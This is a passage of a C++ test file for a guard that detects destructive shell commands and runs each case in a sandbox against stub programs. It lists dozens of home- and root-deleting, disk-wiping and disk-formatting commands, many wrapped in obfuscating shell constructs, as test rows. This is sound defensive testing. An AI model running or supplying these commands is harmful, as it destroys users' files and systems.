// The guard against the kinds of text a reader meets and cannot always evaluate. Each row of a
// destructive kind is also run under real bash, where that is safe, with the guarded programs
// replaced by recording stubs first in PATH: the row must really reach the destructive call, so
// the table cannot hold rows that only look dangerous.
#include <fcntl.h>
#include <grp.h>
#include <gtest/gtest.h>
#include <signal.h>
#include <sys/prctl.h>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>

#include <chrono>
#include <cstdlib>
#include <filesystem>
#include <fstream>
#include <optional>
#include <sstream>
#include <string>
#include <thread>
#include <vector>

#include "approvals/hard_guard.hpp"
#include "approvals/read_shell.hpp"
#include "approvals/testing/hostile_texts.hpp"

namespace zz::approvals {
namespace {

namespace fs = std::filesystem;

// Bash::run hands bash the same home and user, so what the reader expands for ~, $HOME and $USER
// is what a stub logs. Change the two together, along with the /home/alice texts in the tables.
const ShellHome kAlice{"/home/alice", "alice"};

// These are whole reasons, compared for equality, so a change of wording in the guard has to be
// repeated here.
constexpr const char* kRm = "recursive delete of / or ~";
constexpr const char* kTopLevel = "recursive delete of a top-level folder";
constexpr const char* kDevice = "write to a block device";
constexpr const char* kFormat = "filesystem format (mkfs)";
// Only the start of such a reason. What follows differs from text to text, so tables compare the
// prefix, and single checks append the full ending where it matters.
constexpr std::string_view kUnreadable = "shell text the guard cannot read completely: ";

// The programs the stubs stand in for: every guarded one a row may run.
constexpr const char* kStubbed[] = {"rm",   "chmod",      "chown",  "chgrp",      "mv",
                                    "dd",   "mkswap",     "sfdisk", "badblocks",  "mkdosfs",
                                    "mkfs", "cryptsetup", "nvme",   "wipefs",     "shred",
                                    "sudo", "pkexec",     "run0",   "systemd-run"};

// A folder of stubs that log "FOLDER|NAME ARGS" for each call, and bash to run rows with.
class Bash {
 public:
  Bash() {
    // mkdtemp writes the final name over the X characters, so this has to be a writable array and
    // not a pointer to a literal.
    char tmpl[] = "/tmp/guard-bash-XXXXXX";
    root_ = ::mkdtemp(tmpl);
    fs::create_directories(root_ / "bin");
    log_ = root_ / "log";
    for (const char* name : kStubbed) {
      const fs::path stub = root_ / "bin" / name;
      // For rm the stub's second line reads printf '%s|%s\n' "$PWD" "rm $*" >> "$GUARD_LOG". The
      // name is fixed in the text and not taken from $0, so a stub reached through a link called
      // ls still logs rm. Arguments are joined by blanks, which loses the borders between them.
      std::ofstream(stub) << "#!/bin/sh\nprintf '%s|%s\\n' \"$PWD\" \"" << name
                          << " $*\" >> \"$GUARD_LOG\"\n";
      // Rights for the owner alone are enough, because run gives the folder to the user that bash
      // runs as.
      fs::permissions(stub, fs::perms::owner_all);
    }
  }
  ~Bash() {
    // The error_code form keeps a failed removal from throwing out of the destructor.
    std::error_code ec;
    fs::remove_all(root_, ec);
  }

  // What the stubs logged while bash ran `command` in a fresh folder of its own, with HOME and
  // USER those of kAlice. The run is bounded: past ten seconds bash and its children are killed.
  std::string run(const std::string& command) {
    // Emptying the log keeps the calls of an earlier row out of this one. It also creates the file
    // before own() below, so the unprivileged user owns it and its stubs can append.
    std::ofstream(log_, std::ios::trunc).close();
    const fs::path work = root_ / "work";
    std::error_code ec;
    // Rows leave files such as c and x.sh behind and reuse the names. With an old copy in place, a
    // row could pass on text that an earlier row had written.
    fs::remove_all(work, ec);
    fs::create_directories(work);
    // The stubs win only for names looked up in PATH. A row that names /bin/rm reaches the real
    // program, so such rows carry no expected log and are not run. Rows that need a file made
    // executable call /bin/chmod, since plain chmod would only be logged.
    const std::string path = "PATH=" + (root_ / "bin").string() + ":/usr/bin:/bin";
    // An absolute path, because rows change folder before they reach a stub.
    const std::string log = "GUARD_LOG=" + log_.string();
    // Run as root, a row that reaches past its stubs would act on the machine: bash runs as a
    // user of its own that owns only this folder, with no way back to more rights.
    const bool root = ::geteuid() == 0;
    // Gives an id from 65000 to 65499: process 1234 runs its rows as user 65234.
    const auto uid = static_cast<uid_t>(65000 + ::getpid() % 500);
    // Repeated for each run and not done once in the constructor, because the work folder was just
    // created again and belongs to root until now.
    if (root) own(root_, uid);
    const pid_t pid = ::fork();
    // The child leads a process group of its own, so the kills of -pid below reach bash and
    // whatever it started. It leaves through execve or _exit, so neither the destructors nor the
    // test program's exit handlers run a second time in the copy.
    if (pid == 0) {
      ::setpgid(0, 0);
      // The groups and the group id go first, since after the user id is given up the process may
      // no longer change them. The exit status is not read back: any early exit here leaves the
      // log empty, and the row then fails for lack of its expected call.
      if (root && (::setgroups(0, nullptr) != 0 || ::setresgid(uid, uid, uid) != 0 ||
                   ::setresuid(uid, uid, uid) != 0 ||
                   ::prctl(PR_SET_NO_NEW_PRIVS, 1, 0, 0, 0) != 0 || ::geteuid() == 0)) {
        ::_exit(125);
      }
      if (::chdir(work.c_str()) != 0) ::_exit(126);
      // An input at end of file keeps a shell or cat that reads it from waiting for the deadline.
      // The output can be dropped because the stubs report through the log file.
      const int null = ::open("/dev/null", O_RDWR);
      ::dup2(null, 0);
      ::dup2(null, 1);
      ::dup2(null, 2);
      // The full environment of the run. Nothing is inherited from the test process, so a BASH_ENV
      // or alias file set outside cannot change what a row does.
      const char* env[] = {path.c_str(), log.c_str(), "HOME=/home/alice",
                           "USER=alice", "LANG=C",    nullptr};
      const char* argv[] = {"bash", "-c", command.c_str(), nullptr};
      ::execve("/bin/bash", const_cast<char* const*>(argv), const_cast<char* const*>(env));
      ::_exit(127);
    }
    // A steady clock, so setting the system time during a run neither cuts it short nor extends
    // it.
    const auto deadline = std::chrono::steady_clock::now() + std::chrono::seconds(10);
    int status = 0;
    // With WNOHANG, waitpid returns 0 while bash is still running. Its process id or an error ends
    // the loop, so a failed wait cannot spin here.
    while (::waitpid(pid, &status, WNOHANG) == 0) {
      if (std::chrono::steady_clock::now() > deadline) {
        ::kill(-pid, SIGKILL);
        ::waitpid(pid, &status, 0);
        // Does not end the run: the log is still read and returned, so the failure output can show
        // how far the command got.
        ADD_FAILURE() << "bash did not finish: " << command;
        break;
      }
      std::this_thread::sleep_for(std::chrono::milliseconds(5));
    }
    // Background members (a coproc) may still be writing; they end with the process group.
    ::kill(-pid, SIGKILL);
    std::ifstream in(log_);
    std::stringstream s;
    // Copying an empty log sets the stream's fail bit, which is harmless here: str() still returns
    // an empty string.
    s << in.rdbuf();
    return s.str();
  }

 private:
  // lchown changes a link itself and not what it points to. is_directory follows links, so the
  // extra is_symlink test is what stops the walk from leaving the folder through a link that a row
  // made.
  static void own(const fs::path& p, uid_t uid) {
    std::error_code ec;
    if (::lchown(p.c_str(), uid, uid) != 0) return;
    if (!fs::is_directory(p, ec) || fs::is_symlink(p, ec)) return;
    for (const auto& e : fs::directory_iterator(p, ec)) own(e.path(), uid);
  }

  // Holds bin with the stubs, the log, and the work folder that each run creates again.
  fs::path root_;
  fs::path log_;
};

// X_OK asks for an executable file, so one that merely exists under that name does not count.
bool installed(const std::string& program) {
  for (const char* dir : {"/usr/bin", "/bin", "/usr/sbin", "/sbin"}) {
    if (::access((std::string(dir) + "/" + program).c_str(), X_OK) == 0) return true;
  }
  return false;
}

struct Row {
  // Not owned by the row. A text built on the spot, such as (pairs + " ~").c_str(), lives until
  // the end of the full expression, so it has to be written inside the check_kinds call that uses
  // it.
  const char* command;
  // The class the guard must give; empty: it must ask because it cannot read the text.
  std::string expected;
  // Logged by a stub when bash runs the row ("FOLDER|NAME ARGS"); empty: not run, because it
  // needs privileges or a service, or would really act.
  std::string ran = {};
  // A program the run needs: without it the row is only read, not run.
  const char* needs = nullptr;
};

struct Kind {
  const char* description;
  std::vector<Row> rows;
};

// Each row is read first and run second. The guard must name the expected class, or give an
// unreadable reason where none is stated, and then bash must reach the stub call stated in ran.
// One Bash serves the whole table, since run clears its traces.
void check_kinds(const std::vector<Kind>& kinds) {
  Bash bash;
  for (const Kind& kind : kinds) {
    SCOPED_TRACE(kind.description);
    for (const Row& row : kind.rows) {
      SCOPED_TRACE(row.command);
      const std::optional<std::string> got = hard_guard_match(row.command, kAlice);
      // An ASSERT returns from this function, so the first command the guard lets through also
      // hides the results of the rows after it.
      ASSERT_TRUE(got.has_value());
      if (row.expected.empty()) {
        EXPECT_TRUE(got->starts_with(kUnreadable)) << *got;
      } else {
        EXPECT_EQ(*got, row.expected);
      }
      // Skips only the run. By this point the guard's answer has been checked, so a missing
      // program never weakens that half.
      if (row.ran.empty()) continue;
      if (row.needs != nullptr && !installed(row.needs)) continue;
      // The text up to the first blank, <, { or (: "strace -f -o /dev/null rm" gives strace.
      // Without any of those characters find_first_of returns npos, and substr then takes the
      // whole text.
      const std::string first(std::string_view(row.command)
                                  .substr(0, std::string_view(row.command).find_first_of(" <{(")));
      // These four wrappers are looked up by the first word, so their rows need not repeat the
      // name in needs.
      if (first == "strace" || first == "fakeroot" || first == "setpriv" || first == "script") {
        if (!installed(first)) continue;
      }
      const std::string log = bash.run(row.command);
      // A substring search, so ran may leave out the random folder name. Where the folder counts,
      // "/|rm -r -- " pins it: a slash directly before the bar occurs only when the command ran in
      // the root folder.
      EXPECT_NE(log.find(row.ran), std::string::npos) << "bash ran:\n" << log;
    }
  }
}

// Past its bounds the reader asks; no bound leaves a word unjudged.
TEST(GuardBlindSpots, BoundsAsk) {
  // Each {a,b} doubles the number of words, so 255 pairs stand for 2 to the power of 255 words. No
  // reader can list them, which leaves asking as the only answer, with or without the ~ added
  // behind.
  std::string pairs = "rm -r -- x";
  for (int i = 0; i < 255; ++i) pairs += "{a,b}";
  std::string evals;
  for (int i = 0; i < 40; ++i) evals += "eval ";
  // In the first row ~ stands beside a large group of words that name only /tmp. The guard has to
  // report the recursive delete, not merely that the list is long.
  check_kinds({{"a bound that fails open asks instead",
                {{"rm -r -- {~,/tmp/x{a,b}{a,b}{a,b}{a,b}{a,b}{a,b}{a,b}{a,b}}", kRm,
                  "rm -r -- /home/alice "},
                 {pairs.c_str(), ""},
                 {(pairs + " ~").c_str(), ""}}}});
  // Nesting has a reason of its own that does not start with the unreadable prefix, so this case
  // cannot be a row in the table above.
  EXPECT_EQ(hard_guard_match(evals + "rm -r -- ~", kAlice),
            "shell text nested too deeply to check");
}

// Each row puts the delete inside another construct. "((rm -r -- ~) )" looks like arithmetic, but
// its closing parentheses stand apart, so bash runs nested subshells. "for x do" loops over the
// positional parameters: after set -- a it makes one pass, while the row without set makes none in
// bash and so has no expected log.
TEST(GuardBlindSpots, SyntaxTheReaderMustNotSkip) {
  check_kinds(
      {{"syntax around a command: loops, time, coproc, subshells, expansions, "
        "here-documents and $IFS",
        {
            {"set -- a; for x do rm -r -- ~; done", kRm, "rm -r -- /home/alice"},
            {"for x do rm -r -- ~; done", kRm},
            {"time { rm -r -- ~; }", kRm, "rm -r -- /home/alice"},
            {"time -p rm -r -- ~", kRm, "rm -r -- /home/alice"},
            {"coproc rm -r -- ~; wait", kRm, "rm -r -- /home/alice"},
            {"coproc wiper { rm -r -- ~; }; wait", kRm, "rm -r -- /home/alice"},
            {"((rm -r -- ~) )", kRm, "rm -r -- /home/alice"},
            {"x=$((rm -r -- ~) )", kRm, "rm -r -- /home/alice"},
            {": \"${x:-$(rm -r -- ~)}\"", kRm, "rm -r -- /home/alice"},
            {": ${x:=`rm -r -- ~`}", kRm, "rm -r -- /home/alice"},
            {"cat <<EOF\n$(rm -r -- ~)\nEOF", kRm, "rm -r -- /home/alice"},
            {"cat <<-EOF >/dev/null\n\t`rm -r -- ~`\n\tEOF", kRm, "rm -r -- /home/alice"},
            {"rm${IFS}-r${IFS}$HOME", kRm, "rm -r /home/alice"},
            {"[[ -n $(rm -r -- ~) ]]", kRm, "rm -r -- /home/alice"},
            {"case $(rm -r -- ~) in *) ;; esac", kRm, "rm -r -- /home/alice"},
            {"echo $(( $(rm -r -- ~; echo 1) + 1 ))", kRm, "rm -r -- /home/alice"},
            {"! rm -r -- ~", kRm, "rm -r -- /home/alice"},
            {"function f { rm -r -- ~; }; f", kRm, "rm -r -- /home/alice"},
            {"until rm -r -- ~; do :; done", kRm, "rm -r -- /home/alice"},
            {"{ rm -r -- ~; } 2>/dev/null", kRm, "rm -r -- /home/alice"},
        }}});
}

TEST(GuardBlindSpots, ValuesAreFollowed) {
  check_kinds(
      {{"values carried by loops, functions, arguments, arrays, printf -v, read and "
        "parameter expansions",
        {
            {"for d in /*; do rm -r \"$d\"; done", kRm, "rm -r /usr"},
            {"for d in /usr /etc; do rm -r -- \"$d\"; done", kTopLevel, "rm -r -- /usr"},
            {"wipe(){ rm -r -- \"$1\"; }; wipe ~", kRm, "rm -r -- /home/alice"},
            {"wipe(){ rm -r -- \"$@\"; }; wipe /tmp/x ~", kRm, "rm -r -- /tmp/x /home/alice"},
            {"sh -c 'rm -r -- \"$1\"' sh ~", kRm, "rm -r -- /home/alice"},
            {"bash -c 'rm -r -- \"$0\"' ~", kRm, "rm -r -- /home/alice"},
            {"set -- ~; rm -r -- \"$1\"", kRm, "rm -r -- /home/alice"},
            {"set -- x ~; shift; rm -r -- \"$1\"", kRm, "rm -r -- /home/alice"},
            {"a=(~); rm -r -- \"${a[@]}\"", kRm, "rm -r -- /home/alice"},
            {"a=(x ~); rm -r -- \"${a[1]}\"", kRm, "rm -r -- /home/alice"},
            {"declare -a a=(/ x); rm -r -- ${a[0]}", kRm, "rm -r -- /"},
            {"printf -v d %s ~; rm -r -- \"$d\"", kRm, "rm -r -- /home/alice"},
            {"read d <<< ~; rm -r -- \"$d\"", kRm, "rm -r -- /home/alice"},
            {"read -r a b <<< \"x $HOME\"; rm -r -- \"$b\"", kRm, "rm -r -- /home/alice"},
            {"mapfile -t a <<< ~; rm -r -- \"${a[0]}\"", kRm, "rm -r -- /home/alice"},
            {"v=HOME; rm -r -- \"${!v}\"", kRm, "rm -r -- /home/alice"},
            {"rm -r -- \"${HOME%/*}\"", kRm, "rm -r -- /home"},
            {"rm -r -- \"${HOME%%/alice}\"", kRm, "rm -r -- /home"},
            {"x=/homeX; rm -r -- \"${x/X/}\"", kRm, "rm -r -- /home"},
            {"rm -r -- ~root", kTopLevel, "rm -r -- /root"},
            {"rm -r -- /hom{e..e}/$USER", kRm, "rm -r -- /home/alice"},
            {"rm -r -- /tm{p..p}", kTopLevel, "rm -r -- /tmp"},
            {"d=$(cd / && pwd); rm -r -- \"$d\"", kRm, "rm -r -- /"},
            {"x=~; y=$x; rm -r -- \"$y\"", kRm, "rm -r -- /home/alice"},
            {"let n=-1; rm -r -- /$n/..", kRm, "rm -r -- /-1/.."},
            {"rm -r -- \"$HOME\"$'\\0'", kRm, "rm -r -- /home/alice"},
            {"rm -r -- \"$HOME\"$'\\x00/x'", kRm, "rm -r -- /home/alice"},
            {"rm -r -- ~/[[:alnum:]]*", kRm, "rm -r -- /home/alice/[[:alnum:]]*"},
            {"rm -r -- /[[:alpha:]]*", kRm},
        }}});
}

// The same rm -r -- * is harmless or not depending on the folder, so the reader has to track it.
// From /usr/local, cd ../.. leads to /, whereas the cd in (cd /tmp) ends with its subshell and
// leaves the outer folder as it was. After cd "$(mktemp -d)" the folder is unknown, and the guard
// asks.
TEST(GuardBlindSpots, TheFolderItRunsIn) {
  check_kinds({{"the folder a command runs in: cd in a function, cd -, popd, env -C",
                {
                    {"f(){ cd /; }; f; rm -r -- *", kRm, "/|rm -r -- "},
                    {"cd /; cd /tmp; cd - >/dev/null; rm -r -- *", kRm, "/|rm -r -- "},
                    {"pushd / >/dev/null; pushd /tmp >/dev/null; popd >/dev/null; rm -r -- *", kRm,
                     "/|rm -r -- "},
                    {"env -C / rm -r -- usr", kTopLevel, "/|rm -r -- usr"},
                    {"env --chdir=/ rm -r -- .", kRm, "/|rm -r -- ."},
                    {"cd /; (cd /tmp); rm -r -- etc", kTopLevel, "/|rm -r -- etc"},
                    {"cd /usr/local; cd ../..; rm -r -- *", kRm, "/|rm -r -- "},
                    {"cd \"$(mktemp -d)\"; cd ..; cd ..; rm -r -- *", ""},
                }}});
}

// The words behind a wrapper's own options are the command to judge, so the reader must know which
// options take a value: in "run0 -u root --setenv=X=1 rm", root is not the command. In sh -c '...'
// _ {} the underscore fills $0 and the path becomes $1. The runnable find rows use -maxdepth 0,
// which hands the stub / alone instead of walking the disk.
TEST(GuardBlindSpots, CommandsRunThroughOthers) {
  check_kinds(
      {{"commands run through other commands: privilege and tracing wrappers, find, "
        "xargs, scripts fed to a shell",
        {
            {"pkexec rm -r -- ~", kRm},
            {"pkexec --user root rm -r -- ~", kRm},
            {"run0 rm -r -- ~", kRm},
            {"run0 -u root --setenv=X=1 rm -r -- ~", kRm},
            {"fakeroot rm -r -- ~", kRm, "rm -r -- /home/alice"},
            {"setpriv --nnp rm -r -- ~", kRm, "rm -r -- /home/alice"},
            {"setpriv --reuid 1000 --regid 1000 --clear-groups rm -r -- ~", kRm},
            {"strace -f -o /dev/null rm -r -- ~", kRm, "rm -r -- /home/alice"},
            {"strace -e trace=file -s 100 rm -r -- ~", kRm, "rm -r -- /home/alice"},
            {"systemd-run --user --wait rm -r -- ~", kRm},
            {"systemd-run -p User=root --unit wipe rm -r -- ~", kRm},
            {"rbash -c 'rm -r -- ~'", kRm, "rm -r -- /home/alice"},
            {"script -qc 'rm -r -- ~' /dev/null", kRm, "rm -r -- /home/alice"},
            {"sg root 'rm -r -- ~'", kRm},
            {"find ~ -exec sudo rm -r {} +", kRm},
            {"find ~ -exec sh -c 'rm -r \"$1\"' _ {} \\;", kRm},
            {"find / -maxdepth 0 -exec sh -c 'rm -r \"$1\"' _ {} \\;", kRm, "rm -r /"},
            {"find ~ -print0 | xargs -0 rm -r", kRm},
            {"find / -maxdepth 0 -print0 | xargs -0 rm -r", kRm, "rm -r /"},
            {"find / -exec chown nobody {} +", "recursive chown of /"},
            {"find / -maxdepth 0 -exec chown nobody {} +", "recursive chown of /",
             "chown nobody /"},
            {"find /usr -maxdepth 0 -execdir rm -r {} +", kTopLevel, "rm -r "},
            {"bash < <(echo 'rm -r -- ~')", kRm, "rm -r -- /home/alice"},
            {"bash <(echo 'rm -r -- ~')", kRm, "rm -r -- /home/alice"},
            {"source <(printf 'rm -r -- %s\\n' ~)", kRm, "rm -r -- /home/alice"},
            {"{ echo 'rm -r -- ~'; } | bash", kRm, "rm -r -- /home/alice"},
            {"(echo 'cd /'; echo 'rm -r -- *') | sh", kRm, "/|rm -r -- "},
            {"trap 'rm -r -- ~' EXIT", kRm, "rm -r -- /home/alice"},
            {"echo ~ | xargs -I{} sh -c 'rm -r -- \"$1\"' _ {}", kRm, "rm -r -- /home/alice"},
        }}});
}

// The class depends on the writer: mkfs and mkdosfs give the format reason, dd has its own text,
// and the others give the block device reason. Rows that write through a redirection are read but
// not run, because bash opens the node itself and no stub can stand in. In the /dev/mapper row the
// relative name luks-1 counts as a device only once the folder is joined to it.
TEST(GuardBlindSpots, WritesToAnyBlockDevice) {
  check_kinds(
      {{"writers of block devices, and writes to any node under /dev that is not a "
        "harmless one",
        {
            {"sfdisk /dev/xvda < /dev/null", kDevice, "sfdisk /dev/xvda"},
            {"mkswap /dev/md0", kDevice, "mkswap /dev/md0"},
            {"mkswap -L swap /dev/dm-0", kDevice, "mkswap -L swap /dev/dm-0"},
            {"badblocks -w /dev/dm-0", kDevice, "badblocks -w /dev/dm-0"},
            {"badblocks -wsv -b 4096 /dev/sdz", kDevice},
            {"mkdosfs /dev/mapper/vg-data", kFormat, "mkdosfs /dev/mapper/vg-data"},
            {"mkfs.vfat -F 32 /dev/vg0/root", kFormat},
            {"cryptsetup luksFormat /dev/vg0/root", kDevice},
            {"cryptsetup -q luksFormat --type luks2 /dev/xvdb1", kDevice},
            {"nvme format /dev/nvme0n1", kDevice, "nvme format /dev/nvme0n1"},
            {"nvme format -s1 /dev/nvme1", kDevice},
            {"dd if=/dev/zero bs=1M of=\"/dev/xvda\"", "raw write to a device (dd of=/dev/\u2026)"},
            {"wipefs --all /dev/md127", kDevice},
            {"cat image > /dev/xvda", kDevice},
            {"echo x >/dev/md0", kDevice},
            {": > /dev/dm-0", kDevice},
            {"tee /dev/vg0/root < image", kDevice},
            {"pv image | dd of=/dev/loop0", "raw write to a device (dd of=/dev/\u2026)"},
            {"cd /dev/mapper && cat image > luks-1", kDevice},
            {"shred -n 1 /dev/xvd?", kDevice},
        }}});
}

// A program the reader does not know may run its words: as a command line from any word on, as
// shell text in a word, in an option's value or in its environment, or a script on its input.
TEST(GuardClosedByDefault, UnknownProgramsMayRunTheirWords) {
  // Several programs append words of their own to the command they are given. The # at the end of
  // such a value turns those words into a comment, so the delete keeps ~ as its one target. Rows
  // with a fourth field run only where that program is installed.
  check_kinds(
      {{"programs not known to be inert, and shells the reader did not list",
        {
            {"setarch x86_64 rm -r -- ~", kRm, "rm -r -- /home/alice", "setarch"},
            {"prlimit --nofile=1024 rm -r -- ~", kRm, "rm -r -- /home/alice", "prlimit"},
            {"tini -s -- rm -r -- ~", kRm},
            {"ifne rm -r -- ~", kRm},
            {"pee 'rm -r -- ~'", kRm},
            {"ssh -o ProxyCommand='rm -r -- ~ #%h' zz true", kRm},
            {"GIT_SSH_COMMAND='rm -r -- ~ #' git ls-remote ssh://zz/repo", kRm,
             "rm -r -- /home/alice", "git"},
            {"git -c core.fsmonitor='rm -r -- ~ #' status", kRm},
            {"git -c alias.x='!rm -r -- ~' x", kRm},
            {"make -f - <<< $'zz:\\n\\trm -r -- ~'", kRm, "rm -r -- /home/alice", "make"},
            {"sqlite3 :memory: '.shell rm -r -- ~'", kRm, "rm -r -- /home/alice", "sqlite3"},
            {"gdb -batch -ex 'shell rm -r -- ~'", kRm},
            {"tar -xf a.tar --to-command='rm -r -- ~'", kRm},
            {"fish -c 'rm -r -- ~'", kRm},
            {"csh -c 'rm -r -- ~'", kRm},
            {"echo 'rm -r -- ~' | tcsh", kRm},
            {"docker run --rm img rm -rf /", kRm},
            {"EDITOR='rm -r -- ~ #' crontab -e", kRm},
        }}});
  // Programs whose words are data stay free, whatever the words say.
  const char* free_rows[] = {
      "grep -r \"rm -rf\" .",
      "git commit -m \"rm -rf ~\"",
      "git log --oneline -S 'rm -rf ~'",
      "python3 -c 'print(\"hello world\")'",
      "make -j4 && ./run \"a b\"",
      "docker run --rm -v ~/x:/x img ls",
      "tar -czf backup.tgz ~/project",
      "ssh host uptime",
      "curl -H 'Accept: application/json' https://example.com/api",
      "npm run build -- --mode 'production build'",
  };
  // These hold the same programs or the same dangerous words in places where they are data, such
  // as a commit message or a search pattern. The guard must give no reason at all here, not even
  // an unreadable one.
  for (const char* command : free_rows) {
    SCOPED_TRACE(command);
    EXPECT_EQ(hard_guard_match(command, kAlice), std::nullopt);
  }
}

// A construct the reader does not model asks; the ones it models are read as the shell does.
TEST(GuardClosedByDefault, ConstructsAreModelledOrAsked) {
  // The log text shared by most rows. Where the expected class is empty but this text is given,
  // bash does reach the delete and the guard has to ask without naming it.
  constexpr const char* kHome = "rm -r -- /home/alice";
  // Many rows rest on arithmetic evaluating a variable's value once more: with x='a[$(rm -r --
  // ~)]', the test [[ $x -eq 0 ]] evaluates the subscript and so runs the substitution. In the two
  // rows with a function f, declare and local make a d that ends with the function, so the outer d
  // is still ~ at the delete.
  check_kinds(
      {{"escapes, subscripts evaluated as arithmetic, prompts, start-up scripts, callbacks, "
        "hashed names, indexed arrays, attributes, scopes and scripts read from the input",
        {
            {"$'\\u0072m' -r -- ~", kRm, kHome},
            {"printf '\\u0072m -r -- ~\\n' | sh", kRm, kHome},
            {"echo -e '\\U00000072m -r -- ~' | sh", kRm, kHome},
            {"x='a[$(rm -r -- ~)]'; [[ $x -eq 0 ]]", "", kHome},
            {"x='a[$(rm -r -- ~)]'; let y=x", "", kHome},
            {"x='a[$(rm -r -- ~)]'; declare -i y; y=x", "", kHome},
            {"s=abc; x='a[$(rm -r -- ~)]'; echo ${s:x}", "", kHome},
            {"x='a[$(rm -r -- ~)]'; echo $((x))", "", kHome},
            {"x='a[$(rm -r -- ~)]'; a=(1); echo ${a[x]}", "", kHome},
            {"test -v 'a[$(rm -r -- ~)]'", "", kHome},
            {"[[ -v a[$(echo 0)]x ]] || [[ -v 'a[$(rm -r -- ~)]' ]]", "", kHome},
            {"read 'a[$(rm -r -- ~)]' <<< 1", "", kHome},
            {"printf -v 'a[$(rm -r -- ~)]' x", "", kHome},
            {"echo $(( a[$(rm -r -- ~)] ))", kRm, kHome},
            {"x='$(rm -r -- ~)'; echo \"${x@P}\"", kRm, kHome},
            // bash takes PS4 from the environment only when not run as root: read, not run.
            {"PS4='$(rm -r -- ~)' bash -xc :", kRm},
            {"PROMPT_COMMAND='rm -r -- ~' bash -i < /dev/null", kRm, kHome},
            {"BASH_ENV=/dev/stdin bash -c : <<< 'rm -r -- ~'", kRm, kHome},
            {"ENV=<(echo 'rm -r -- ~') sh -i < /dev/null", kRm, kHome},
            {"printf 'x\\n' | mapfile -C 'rm -r -- ~ #' -c 1 a", kRm},
            {"mapfile -C 'rm -r -- ~ #' -c 1 a <<< x", kRm, kHome},
            {"trap 'rm -r -- ~' EXIT", kRm, kHome},
            {"command_not_found_handle() { rm -r -- ~; }; zzz", kRm, kHome},
            {"hash -p /bin/rm ls; ls -r -- ~", kRm},  // runs the real rm: not run
            {"a=([1]=-r [0]=rm); \"${a[@]}\" -- ~", kRm, kHome},
            {"a=([3]=rm); \"${a[@]}\" -r -- ~", "", kHome},  // with gaps: not modelled
            {"IFS=: read -r a b <<< \"rm:$HOME\"; \"$a\" -r -- \"$b\"", kRm, kHome},
            {"typeset -l x; x=RM; $x -r -- ~", kRm, kHome},
            {"declare -u x; x=/; rm -r -- \"$x\"", kRm, "rm -r -- /"},
            {"f() { declare d=/tmp/safe; }; d=~; f; rm -r -- \"$d\"", kRm, kHome},
            {"f() { local d=/tmp/safe; }; d=~; f; rm -r -- \"$d\"", kRm, kHome},
            {". -- /dev/stdin <<< 'rm -r -- ~'", kRm, kHome},
        }}});
  // The same constructs with plain values: integer attributes, indexed arrays, numeric tests and
  // escapes must not ask merely for being used.
  const char* free_rows[] = {
      "declare -i n=3; echo $n",          "a=([0]=x [1]=y); echo \"${a[@]}\"",
      "x=5; [[ $x -eq 5 ]] && echo five", "read -r line <<< 'a b'; echo \"$line\"",
      "f() { local x=1; echo $x; }; f",   "printf '\\u00e9\\n'",
  };
  for (const char* command : free_rows) {
    SCOPED_TRACE(command);
    EXPECT_EQ(hard_guard_match(command, kAlice), std::nullopt);
  }
}

// Code in other languages that acts on a guarded target; the other deleters, device writers,
// signals to init and kills by name are in their judges' tables.
TEST(GuardClosedByDefault, EveryWayToDoAGuardedThing) {
  // Where the foreign code hands a shell command to system or execSync, that command is read and
  // gets its class. Code that acts through its own library calls, such as shutil.rmtree, asks as
  // unreadable. The kill 9, -1 row is not run, because process -1 stands for every process the
  // caller may signal.
  constexpr const char* kHome = "rm -r -- /home/alice";
  check_kinds(
      {{"code in other languages",
        {
            {"perl -e 'system(\"rm -r -- ~\")'", kRm, kHome, "perl"},
            {"node -e 'require(\"child_process\").execSync(\"rm -r -- ~\")'", kRm, kHome, "node"},
            {"awk 'BEGIN{system(\"rm -r -- ~\")}'", kRm, kHome, "awk"},
            {"python3 -c 'import os; os.system(\"rm -r -- ~\")'", kRm, kHome, "python3"},
            {"ruby -e 'require \"fileutils\"; FileUtils.rm_rf(Dir.home)'", ""},
            {"python3 -c 'import shutil, os; shutil.rmtree(os.path.expanduser(\"~\"))'", ""},
            {"echo 'exec rm -r -- ~' | tclsh", kRm},
            {"perl -e 'kill 9, -1'", ""},
        }}});
  // Printing, sums and field selection in the same languages stay free, and so does running a
  // script file whose text is not given.
  const char* free_rows[] = {
      "python3 -c 'print(sum(range(10)))'", "awk '{print $1}' file.txt",
      "node -e 'console.log(1+1)'",         "perl -ne 'print if /foo/' x.txt",
      "python3 script.py --out /tmp/x",
  };
  for (const char* command : free_rows) {
    SCOPED_TRACE(command);
    EXPECT_EQ(hard_guard_match(command, kAlice), std::nullopt);
  }
}

// Where the flow cannot be known, every path counts: a value is any value a path can give it.
TEST(GuardClosedByDefault, EveryPathCounts) {
  // Each variable gets a dangerous value on one way and a /tmp one on another, and the dangerous
  // one must count even if the last assignment in the text is the harmless one. The final row
  // appends /.. nine times to /srv/a/b/c. Four of them already reach /, and the guard asks instead
  // of naming a class.
  check_kinds(
      {{"values, folders and functions set on one way of a branch, a loop that may stop "
        "early, && and ||",
        {
            {"x=~; true || x=/tmp/safe; rm -r -- \"$x\"", kRm, "rm -r -- /home/alice"},
            {"if true; then d=~; else d=/tmp/safe; fi; rm -r -- \"$d\"", kRm,
             "rm -r -- /home/alice"},
            {"for d in ~ /tmp/safe; do break; done; rm -r -- \"$d\"", kRm, "rm -r -- /home/alice"},
            {"cd / || cd /tmp/safe; rm -r -- *", kRm, "/|rm -r -- "},
            {"if true; then f(){ rm -r -- ~; }; else f(){ :; }; fi; f", kRm,
             "rm -r -- /home/alice"},
            {"x=$(true && echo ~ || echo /tmp/safe); rm -r -- \"$x\"", kRm, "rm -r -- /home/alice"},
            {"set -- a; case $1 in a) d=~;; *) d=/tmp/safe;; esac; rm -r -- \"$d\"", kRm,
             "rm -r -- /home/alice"},
            {"d=/tmp/safe; n=0; while [ $n -lt 1 ]; do d=~; n=1; done; rm -r -- \"$d\"", kRm,
             "rm -r -- /home/alice"},
            {"d=/tmp/safe; until false; do d=/; break; done; rm -r -- \"$d\"", kRm, "rm -r -- /"},
            {"[ -d /nonexistent ] || d=/; rm -r -- \"${d:-/tmp/safe}\"", kRm, "rm -r -- /"},
            {"d=/srv/a/b/c; n=0; while [ $n -lt 9 ]; do d=$d/..; n=$((n+1)); done; "
             "rm -r -- \"$d\"",
             "", "rm -r -- /srv/a/b/c/../../../../../../../../.."},
        }}});
  // A path a branch cannot take still counts, but paths that leave the same state are one.
  EXPECT_EQ(
      hard_guard_match("cd /tmp/w && make && make test && echo ok && ls && rm -rf build", kAlice),
